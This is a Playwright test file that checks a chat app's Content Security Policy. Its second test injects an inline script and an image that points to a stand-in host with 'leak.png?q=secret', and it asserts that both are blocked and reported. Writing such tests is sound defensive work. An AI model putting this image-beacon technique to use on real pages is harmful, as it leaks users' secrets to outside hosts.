import { chatScreen, sendButton } from './chat';
import { expect, settings, test, watchPolicyViolations } from './support';

const policyOf = (content: string) =>
  Object.fromEntries(
    content.split(';').map((directive) => {
      const [name, ...sources] = directive.trim().split(/\s+/);
      return [name, sources];
    }),
  );

test('the page carries a policy without inline script and no DNS prefetching, and the styles still apply', async ({
  page,
}) => {
  await page.goto('/');
  await expect(page.locator('meta[http-equiv="x-dns-prefetch-control"]')).toHaveAttribute(
    'content',
    'off',
  );
  const content = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  const policy = policyOf(content!);
  expect(policy['script-src']).toEqual(["'self'"]);
  expect(policy['connect-src']).toEqual(["'self'", new URL(settings.apiUrl).origin]);
  expect(policy['img-src']).toEqual(
    expect.arrayContaining(["'self'", 'data:', 'blob:', 'https://velmora.example']),
  );
  await expect(chatScreen(page).locator('ion-footer')).toBeInViewport({ ratio: 1 });
  await expect(sendButton(page)).toBeInViewport();
});

test('inline script and images from other hosts are blocked and reported', async ({ browser }) => {
  const context = await browser.newContext({ baseURL: settings.appUrl });
  const violations = await watchPolicyViolations(context);
  const remote: string[] = [];
  await context.route('https://elsewhere.example/**', (route) => {
    remote.push(route.request().url());
    return route.fulfill({ status: 204 });
  });
  const page = await context.newPage();
  await page.goto('/');
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'document.title = "taken over"';
    document.body.append(script);
    const image = document.createElement('img');
    image.src = 'https://elsewhere.example/leak.png?q=secret';
    document.body.append(image);
  });
  await expect.poll(() => violations.join('\n')).toMatch(/script-src-elem blocked inline/);
  await expect.poll(() => violations.join('\n')).toMatch(/img-src blocked https:\/\/elsewhere/);
  await expect(page).not.toHaveTitle('taken over');
  expect(remote).toEqual([]);
  await context.close();
});
